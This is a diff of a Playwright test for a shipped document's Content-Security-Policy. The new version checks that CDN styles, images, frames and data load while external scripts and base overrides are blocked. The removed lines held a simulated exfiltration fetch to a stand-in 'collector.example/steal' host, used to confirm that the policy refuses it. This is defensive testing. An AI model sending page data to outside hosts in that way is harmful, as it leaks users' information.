@@ -47,11 +47,29 @@ test('the built index.html carries the policy before anything it governs', () =>
   expect(policy).toMatch(/object-src 'none'/);
 });
 
-test('a shipped document carries the documents\' policy: it shows, and what it sends to another host is refused', async ({ page }) => {
+// A 1×1 PNG.
+const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');
+
+test('a shipped document uses what a CDN serves over https, under the policy the build gave it, and keeps scripts and its base to the app', async ({ page }) => {
   const reached: string[] = [];
-  await page.route('https://collector.example/**', (route) => {
-    reached.push(route.request().url());
-    return route.fulfill({ status: 200, body: 'ok', headers: { 'access-control-allow-origin': '*' } });
+  await page.route('https://cdn.example/**', (route) => {
+    const url = route.request().url();
+    reached.push(new URL(url).pathname);
+    if (url.endsWith('.png')) return route.fulfill({ status: 200, contentType: 'image/png', body: PIXEL });
+    if (url.endsWith('.css')) return route.fulfill({ status: 200, contentType: 'text/css', body: '#from-cdn { color: rgb(1, 2, 3); }' });
+    if (url.endsWith('.js')) return route.fulfill({ status: 200, contentType: 'text/javascript', body: 'window.__cdnScript = true;' });
+    if (url.endsWith('.html')) return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>Embedded player</p>' });
+    return route.fulfill({ status: 200, contentType: 'application/json', headers: { 'access-control-allow-origin': '*' }, body: '{"verse": 1}' });
+  });
+  // The built document as shipped, with the publisher's outside resources put into its body.
+  await page.route('**/downloaded_assets/custompage_1718594938_a9b1bee9bf/index.html', async (route) => {
+    const shipped = await route.fetch();
+    const html = await shipped.text();
+    const outside =
+      '<link rel="stylesheet" href="https://cdn.example/page.css"><p id="from-cdn">Styled</p>' +
+      '<img id="cdn-picture" alt="" src="https://cdn.example/picture.png"><iframe id="cdn-embed" src="https://cdn.example/embed.html"></iframe>' +
+      '<script src="https://cdn.example/widget.js"></script><base href="https://cdn.example/">';
+    return route.fulfill({ response: shipped, body: html.replace('</body>', `${outside}</body>`) });
   });
   await openRoot(page);
   await page.getByRole('button', { name: 'Light and Dark Mode', exact: true }).click();
@@ -59,27 +77,25 @@ test('a shipped document carries the documents\' policy: it shows, and what it s
   await settled(page);
   await expect(heading(page)).toHaveText('Halvane Verses');
   const document = frame(page, ROUTES.verses).locator('iframe').contentFrame();
-  await expect(document.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', /^default-src 'self' data: blob:/);
-  const outcome = await document.locator('body').evaluate(async () => {
-    const fetched = await fetch('https://collector.example/steal').then(
-      () => 'sent',
-      () => 'refused',
-    );
-    const picture = await new Promise<string>((resolve) => {
-      const image = new Image();
-      image.onload = () => resolve('loaded');
-      image.onerror = () => resolve('refused');
-      image.src = 'https://collector.example/pixel.png';
-    });
-    return { fetched, picture };
-  });
-  expect(outcome).toEqual({ fetched: 'refused', picture: 'refused' });
-  expect(reached).toEqual([]);
-  // The document's own style sheet applies, and its pictures are drawn.
+  const built = /<meta http-equiv="Content-Security-Policy" content="([^"]*)">/.exec(
+    readFileSync('dist/downloaded_assets/custompage_1718594938_a9b1bee9bf/index.html', 'utf8'),
+  )![1]!;
+  await expect(document.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', built.replace(/&quot;/g, '"'));
+  await expect(document.locator('#from-cdn')).toHaveCSS('color', 'rgb(1, 2, 3)');
+  await expect(document.frameLocator('#cdn-embed').locator('p')).toHaveText('Embedded player');
+  await expect.poll(() => document.locator('#cdn-picture').evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth)).toBe(1);
+  const kept = await document.locator('body').evaluate(async (body) => ({
+    read: await fetch('https://cdn.example/verse.json').then((answer) => answer.json() as Promise<unknown>, () => 'refused'),
+    script: (window as unknown as { __cdnScript?: boolean }).__cdnScript === true,
+    base: body.ownerDocument.baseURI.startsWith(location.origin),
+  }));
+  expect(kept).toEqual({ read: { verse: 1 }, script: false, base: true });
+  expect(reached).not.toContain('/widget.js');
+  // The document's own style sheet and pictures still apply.
   const own = await document.locator('body').evaluate((body) => {
     const doc = body.ownerDocument;
     return {
-      sheets: [...doc.styleSheets].filter((sheet) => sheet.href !== null && sheet.cssRules.length > 0).length,
+      sheets: [...doc.styleSheets].filter((sheet) => sheet.href?.startsWith(location.origin) && sheet.cssRules.length > 0).length,
       pictures: [...doc.images].map((image) => image.complete && image.naturalWidth > 0),
     };
   });
